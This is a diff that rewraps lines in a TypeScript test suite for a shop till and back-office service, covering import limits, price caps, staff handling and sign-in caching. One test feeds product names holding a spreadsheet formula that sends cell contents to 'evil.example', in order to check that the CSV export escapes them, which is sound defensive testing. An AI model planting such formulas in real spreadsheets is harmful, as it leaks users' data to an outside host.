@@ -38,7 +38,14 @@ describe.each(DIALECTS)('on %s', (dialect) => {
   const sell = async (items: string) => {
     staff ??= await signIn(office.svc);
     const u = staff.user;
-    return (await post(office.svc.app, '/ravik/capture_sale', { staff_id: u.id, admin_id: u.admin_id, store_id: u.store_id, items }, { authorization: `Bearer ${staff.token}` })).body;
+    return (
+      await post(
+        office.svc.app,
+        '/ravik/capture_sale',
+        { staff_id: u.id, admin_id: u.admin_id, store_id: u.store_id, items },
+        { authorization: `Bearer ${staff.token}` },
+      )
+    ).body;
   };
 
   /** The stock now is the stock at the start moved by every entry of the history: nothing went missing. */
@@ -115,7 +122,12 @@ describe.each(DIALECTS)('on %s', (dialect) => {
       ['more lines than an import takes', () => `${HEADER}\n${'x\n'.repeat(MAX_IMPORT_ROWS + 1)}`, 400, /more than 50000 products/],
       ['a file over 10 MB', () => `${HEADER}\n${`Tea,${'d'.repeat(999)},1,,false,1,,\n`.repeat(10_500)}`, 413, null],
       ['one line of 10 MB', () => 'x'.repeat(NEARLY_10_MB), 400, /^Line 1: a field is longer than 10000 characters, which no column takes\.$/],
-      ['an unclosed quote of 10 MB', () => `${HEADER}\nTea,"${'x'.repeat(NEARLY_10_MB)}`, 400, /^Line 2: a field is longer than 10000 characters, which no column takes \(is a quote not closed\?\)\.$/],
+      [
+        'an unclosed quote of 10 MB',
+        () => `${HEADER}\nTea,"${'x'.repeat(NEARLY_10_MB)}`,
+        400,
+        /^Line 2: a field is longer than 10000 characters, which no column takes \(is a quote not closed\?\)\.$/,
+      ],
       ['a line of 5 million fields', () => 'x,'.repeat(NEARLY_10_MB / 2), 400, /^Line 1: a line has more than 1000 fields\.$/],
     ])('refuses %s before reading it all', async (_, text, code, problem) => {
       const res = await preview(text());
@@ -136,12 +148,39 @@ describe.each(DIALECTS)('on %s', (dialect) => {
   describe('amounts and addresses', () => {
     it.each([
       ['the largest price the columns hold', 'PATCH', { price: '21474836.47' }, 200, undefined],
-      ['a price one cent over it', 'PATCH', { price: '21474836.48' }, 400, { price: 'Price "21474836.48" is more than R21474836.47, the most a price may be.' }],
-      ['a sale price over it', 'PATCH', { on_sale: true, sale_price: '50000000' }, 400, { sale_price: 'Sale price "50000000" is more than R21474836.47, the most a price may be.' }],
-      ['a new product at R50 million', 'POST', { name: 'Gold bar', price: '50000000' }, 400, { price: 'Price "50000000" is more than R21474836.47, the most a price may be.' }],
-      ['a picture address of 3,000 characters', 'PATCH', { image: `https://cdn.example.com/${'a'.repeat(3000)}.png` }, 400, { image: 'This web address is longer than 2048 characters; upload the picture instead.' }],
+      [
+        'a price one cent over it',
+        'PATCH',
+        { price: '21474836.48' },
+        400,
+        { price: 'Price "21474836.48" is more than R21474836.47, the most a price may be.' },
+      ],
+      [
+        'a sale price over it',
+        'PATCH',
+        { on_sale: true, sale_price: '50000000' },
+        400,
+        { sale_price: 'Sale price "50000000" is more than R21474836.47, the most a price may be.' },
+      ],
+      [
+        'a new product at R50 million',
+        'POST',
+        { name: 'Gold bar', price: '50000000' },
+        400,
+        { price: 'Price "50000000" is more than R21474836.47, the most a price may be.' },
+      ],
+      [
+        'a picture address of 3,000 characters',
+        'PATCH',
+        { image: `https://cdn.example.com/${'a'.repeat(3000)}.png` },
+        400,
+        { image: 'This web address is longer than 2048 characters; upload the picture instead.' },
+      ],
     ] as const)('%s', async (_, method, changes, code, fields) => {
-      const res = method === 'PATCH' ? await call('PATCH', `${office.store}/products/2`, { body: { version: 0, changes } }) : await call('POST', `${office.store}/products`, { body: changes });
+      const res =
+        method === 'PATCH'
+          ? await call('PATCH', `${office.store}/products/2`, { body: { version: 0, changes } })
+          : await call('POST', `${office.store}/products`, { body: changes });
       expect(res.code).toBe(code);
       if (fields) expect(res.body.fields).toEqual(fields);
       else expect(res.body.product.price).toBe('21474836.47');
@@ -178,7 +217,8 @@ describe.each(DIALECTS)('on %s', (dialect) => {
       ['a float over a limit the store set', '250', 'drawers', { float: '250.01' }, 'float', `The float can be at most R250.00, ${LIMIT}`],
       ['a count over it', '250', 'drawers/1/close', { counted: '300' }, 'counted', `The counted cash can be at most R250.00, ${LIMIT}`],
     ])('refuses %s, naming the limit, and records nothing', async (_, limit, path, body, field, message) => {
-      if (limit) expect((await call('POST', `${office.store}/drawer-limit`, { body: { limit } })).body).toEqual({ status: 'success', limitCents: Number(limit) * 100 });
+      if (limit)
+        expect((await call('POST', `${office.store}/drawer-limit`, { body: { limit } })).body).toEqual({ status: 'success', limitCents: Number(limit) * 100 });
       if (path !== 'drawers') await call('POST', `${office.store}/drawers`, { body: { float: '100' } });
       const before = await drawers();
       const res = await call('POST', `${office.store}/${path}`, { body });
@@ -221,35 +261,51 @@ describe.each(DIALECTS)('on %s', (dialect) => {
         const rows = Math.min(10_000, total - from);
         await sql`with recursive n(i) as (select 1 union all select i + 1 from n where i < ${sql.lit(rows)})
           insert into products (store_id, position, name, search_name, description, price_cents, sale_price_cents, on_sale, stock_qty, image, created_at)
-          select ${sql.lit(storeId)}, ${sql.lit(from)} + i, 'filler', 'filler', '', 100, 100, 0, 0, ${products[0].image}, '2026-01-01T00:00:00.000Z' from n`.execute(db);
+          select ${sql.lit(storeId)}, ${sql.lit(from)} + i, 'filler', 'filler', '', 100, 100, 0, 0, ${products[0].image}, '2026-01-01T00:00:00.000Z' from n`.execute(
+          db,
+        );
       }
       if (dialect === 'postgres') await sql`alter table products enable trigger products_logged`.execute(db);
     };
     // A hundred thousand rows written and read: longer than a test is given by default.
     const FILLED = 60_000;
-    const FULL = /^This store has 100000 products of the 100000 one store may keep, so no more can be added; give products no longer sold the new ones' details instead/;
+    const FULL =
+      /^This store has 100000 products of the 100000 one store may keep, so no more can be added; give products no longer sold the new ones' details instead/;
 
-    it('refuses a new product past them, saying what to do, and adds nothing', async () => {
-      await fillTo(MAX_STORE_PRODUCTS - 1);
-      expect((await call('POST', `${office.store}/products`, { body: { name: 'The last one', price: '1' } })).code).toBe(200);
-      const res = await call('POST', `${office.store}/products`, { body: { name: 'One too many', price: '1' } });
-      expect([res.code, res.body.status]).toEqual([409, 'conflict']);
-      expect(res.body.message).toMatch(FULL);
-    }, FILLED);
+    it(
+      'refuses a new product past them, saying what to do, and adds nothing',
+      async () => {
+        await fillTo(MAX_STORE_PRODUCTS - 1);
+        expect((await call('POST', `${office.store}/products`, { body: { name: 'The last one', price: '1' } })).code).toBe(200);
+        const res = await call('POST', `${office.store}/products`, { body: { name: 'One too many', price: '1' } });
+        expect([res.code, res.body.status]).toEqual([409, 'conflict']);
+        expect(res.body.message).toMatch(FULL);
+      },
+      FILLED,
+    );
 
-    it('refuses a file that would add more, at its preview and at its import, and not one that updates', async () => {
-      await fillTo(MAX_STORE_PRODUCTS - 1);
-      const adds = `${HEADER}\nNew A,,1,,false,1,,\nNew B,,2,,false,1,,\n`;
-      const shown = await preview(adds);
-      expect([shown.code, shown.body.fields.file]).toEqual([400, "This store has 99999 products of the 100000 one store may keep, so only 1 of these 2 can be added; give products no longer sold the new ones' details instead (in an import, the line of a new product with the id of an old one)."]);
-      // worked out again at the import itself (the command line's names no preview)
-      const one = `${HEADER}\nNew A,,1,,false,1,,\n`;
-      await call('POST', `${office.store}/products`, { body: { name: 'Meanwhile', price: '1' } });
-      const refused = (await applyImport(office.svc.ctx, office.svc.demo.storeId, one, { fileName: 'f.csv' }, { kind: 'cli', user: 'test' }, null).catch((e: unknown) => e)) as RuleRefusal;
-      expect(refused.fields.file).toMatch(/^this store has 100000 products of the 100000 one store may keep/);
-      const update = `id,${HEADER}\n1,Full Cream Milk,2 litre bottle,35,,false,40,6001000000018,\n`;
-      expect((await preview(update)).body.counts).toMatchObject({ new: 0, update: 1, refused: 0 });
-    }, FILLED);
+    it(
+      'refuses a file that would add more, at its preview and at its import, and not one that updates',
+      async () => {
+        await fillTo(MAX_STORE_PRODUCTS - 1);
+        const adds = `${HEADER}\nNew A,,1,,false,1,,\nNew B,,2,,false,1,,\n`;
+        const shown = await preview(adds);
+        expect([shown.code, shown.body.fields.file]).toEqual([
+          400,
+          "This store has 99999 products of the 100000 one store may keep, so only 1 of these 2 can be added; give products no longer sold the new ones' details instead (in an import, the line of a new product with the id of an old one).",
+        ]);
+        // worked out again at the import itself (the command line's names no preview)
+        const one = `${HEADER}\nNew A,,1,,false,1,,\n`;
+        await call('POST', `${office.store}/products`, { body: { name: 'Meanwhile', price: '1' } });
+        const refused = (await applyImport(office.svc.ctx, office.svc.demo.storeId, one, { fileName: 'f.csv' }, { kind: 'cli', user: 'test' }, null).catch(
+          (e: unknown) => e,
+        )) as RuleRefusal;
+        expect(refused.fields.file).toMatch(/^this store has 100000 products of the 100000 one store may keep/);
+        const update = `id,${HEADER}\n1,Full Cream Milk,2 litre bottle,35,,false,40,6001000000018,\n`;
+        expect((await preview(update)).body.counts).toMatchObject({ new: 0, update: 1, refused: 0 });
+      },
+      FILLED,
+    );
   });
 
   describe('a stock typed in a product', () => {
@@ -268,8 +324,18 @@ describe.each(DIALECTS)('on %s', (dialect) => {
   describe('staff', () => {
     const member = (email: string, i = 0) => ({ name: `Member ${i}`, email, cell: '0821112222', password: `a-long-password-${i}` });
     const otherStoreMember = async () => {
-      const { storeId } = await insertStore(office.svc.ctx.db, 'Elsewhere', 'else@ravik.example', isoNow(office.svc.ctx.clock), await hashPassword('else-password'));
-      await insertStaff(office.svc.ctx.db, { storeId, name: 'Not Yours', email: 'theirs@ravik.example', cell: '0821234567', passwordHash: await hashPassword('their-password') }, isoNow(office.svc.ctx.clock));
+      const { storeId } = await insertStore(
+        office.svc.ctx.db,
+        'Elsewhere',
+        'else@ravik.example',
+        isoNow(office.svc.ctx.clock),
+        await hashPassword('else-password'),
+      );
+      await insertStaff(
+        office.svc.ctx.db,
+        { storeId, name: 'Not Yours', email: 'theirs@ravik.example', cell: '0821234567', passwordHash: await hashPassword('their-password') },
+        isoNow(office.svc.ctx.clock),
+      );
     };
 
     it("does not say that an e-mail belongs to another store's member, and stops answering after a few", async () => {
@@ -311,7 +377,8 @@ describe.each(DIALECTS)('on %s', (dialect) => {
       expect([other.code, other.body.message]).toEqual([409, 'This request was already sent with other content; please make the change again.']);
       expect(await verifyPassword('a-long-password-1', (await findStaffForLogin(office.svc.ctx.db, email()))!.passwordHash)).toBe(true);
       // The same save with another password leaves the same fingerprint: it tells nothing of either.
-      const request = (password: string) => ({ method: 'POST', url: `/ravik/manage/${path()}`, headers: { 'idempotency-key': 'k'.repeat(8) }, body: body(password) }) as unknown as FastifyRequest;
+      const request = (password: string) =>
+        ({ method: 'POST', url: `/ravik/manage/${path()}`, headers: { 'idempotency-key': 'k'.repeat(8) }, body: body(password) }) as unknown as FastifyRequest;
       const stored = await office.svc.ctx.db.selectFrom('manage_requests').select('fingerprint').where('key', '=', 'password-save-1').executeTakeFirstOrThrow();
       expect(retryKey(request('another-password'), 1, true, 'password')!.fingerprint).toBe(stored.fingerprint);
     });
@@ -331,7 +398,9 @@ describe.each(DIALECTS)('on %s', (dialect) => {
       const storeId = office.svc.demo.storeId;
       await expect(addStaff(office.svc.ctx, { storeId, ...member('demo@ravik.example') }, manager, full)).rejects.toMatchObject({ reason: 'conflict' });
       await expect(addStaff(office.svc.ctx, { storeId, ...member('new@ravik.example') }, manager, full)).rejects.toMatchObject({ reason: 'busy' });
-      await expect(setStaffPassword(office.svc.ctx, { id: office.svc.demo.staffId, storeId }, 'a-new-password', manager, full)).rejects.toMatchObject({ reason: 'busy' });
+      await expect(setStaffPassword(office.svc.ctx, { id: office.svc.demo.staffId, storeId }, 'a-new-password', manager, full)).rejects.toMatchObject({
+        reason: 'busy',
+      });
       expect((await call('GET', `${office.store}/staff`)).body.staff).toHaveLength(1);
       expect((await signIn(office.svc)).token).toBeTruthy();
     });
@@ -341,7 +410,10 @@ describe.each(DIALECTS)('on %s', (dialect) => {
     it('refuses a product hidden since the catalogue was loaded, naming it, and records nothing', async () => {
       expect((await sell('2:1;')).status).toBe('success');
       await call('PATCH', `${office.store}/products/2`, { body: { version: 0, changes: { hidden: true } } });
-      expect(await sell('1:1;2:1;')).toEqual({ status: 'failed', message: 'Brown Bread is no longer sold. Please refresh the products. Nothing was recorded.' });
+      expect(await sell('1:1;2:1;')).toEqual({
+        status: 'failed',
+        message: 'Brown Bread is no longer sold. Please refresh the products. Nothing was recorded.',
+      });
       expect([(await product(1)).stock_qty, (await product(2)).stock_qty]).toEqual([40, 24]);
       expect((await listSales(office.svc.ctx.db, office.svc.demo.storeId)).map((s) => s.lines.map((l) => l.name))).toEqual([['Brown Bread']]);
     });
@@ -361,14 +433,22 @@ describe.each(DIALECTS)('on %s', (dialect) => {
     const names = ['=HYPERLINK("https://evil.example/?x="&A1,"Click")', '@SUM(1+1)', '+1234', "'=already quoted"];
     for (const [i, name] of names.entries()) await call('PATCH', `${office.store}/products/${i + 1}`, { body: { version: 0, changes: { name } } });
     const exported = (await call('GET', `${office.store}/export.csv`)).body as string;
-    const cells = exported.split('\r\n').slice(1, 5).map((l) => l.split(',')[1]);
+    const cells = exported
+      .split('\r\n')
+      .slice(1, 5)
+      .map((l) => l.split(',')[1]);
     expect(cells).toEqual(['"\'=HYPERLINK(""https://evil.example/?x=""&A1', "'@SUM(1+1)", "'+1234", "''=already quoted"]);
     expect((await preview(exported)).body.counts).toEqual({ new: 0, update: 0, same: 24, refused: 0 });
   });
 
   it.each([
     ['the back office', '/ravik/manage/login', 'application/json', (email: string, password: string) => JSON.stringify({ email, password })],
-    ['the till', '/ravik/staff_login', 'application/x-www-form-urlencoded', (email: string, password: string) => new URLSearchParams({ email, password }).toString()],
+    [
+      'the till',
+      '/ravik/staff_login',
+      'application/x-www-form-urlencoded',
+      (email: string, password: string) => new URLSearchParams({ email, password }).toString(),
+    ],
   ])('keeps the sign-in of %s out of every cache, right or wrong', async (_, url, type, payload) => {
     const account = url.includes('manage') ? office.svc.demo.manager : office.svc.demo;
     for (const password of [account.password, 'wrong-password']) {
@@ -387,12 +467,19 @@ describe('a burst of password hashing from the back office', () => {
     const token = await managerToken(svc, svc.demo.manager.email, svc.demo.manager.password);
     const call = manageCaller(svc, () => token);
     const adds = await Promise.all(
-      Array.from({ length: 8 }, (_, i) => call('POST', `stores/${svc.demo.storeId}/staff`, { body: { name: `M ${i}`, email: `m${i}@ravik.example`, cell: '0821112222', password: `a-long-password-${i}` } })),
+      Array.from({ length: 8 }, (_, i) =>
+        call('POST', `stores/${svc.demo.storeId}/staff`, {
+          body: { name: `M ${i}`, email: `m${i}@ravik.example`, cell: '0821112222', password: `a-long-password-${i}` },
+        }),
+      ),
     );
     const codes = adds.map((a) => a.code);
     expect(codes.every((c) => c === 200 || c === 503)).toBe(true);
     expect(codes).toContain(503);
-    expect(adds.find((a) => a.code === 503)!.body).toMatchObject({ status: 'unavailable', message: 'The service is busy with other passwords; please try again.' });
+    expect(adds.find((a) => a.code === 503)!.body).toMatchObject({
+      status: 'unavailable',
+      message: 'The service is busy with other passwords; please try again.',
+    });
     expect((await call('GET', `stores/${svc.demo.storeId}/staff`)).body.staff).toHaveLength(1 + codes.filter((c) => c === 200).length);
   });
 });
@@ -431,7 +518,9 @@ describe.skipIf(!DIALECTS.includes('postgres'))('on postgres, a sale that commit
   ])('%s', async (_, row, query, code, stock) => {
     const csv = `${HEADER}\n${row}\n`;
     const shown = await call('POST', `${office.store}/import/preview?file=f.csv${query}`, { raw: csv, type: 'text/csv' });
-    const res = await sellDuring(1, () => call('POST', `${office.store}/import?file=f.csv&expect=${shown.body.fingerprint}${query}`, { raw: csv, type: 'text/csv' }));
+    const res = await sellDuring(1, () =>
+      call('POST', `${office.store}/import?file=f.csv&expect=${shown.body.fingerprint}${query}`, { raw: csv, type: 'text/csv' }),
+    );
     expect(res.code).toBe(code);
     expect((await call('GET', `${office.store}/products/1`)).body.product.stock_qty).toBe(stock);
   });
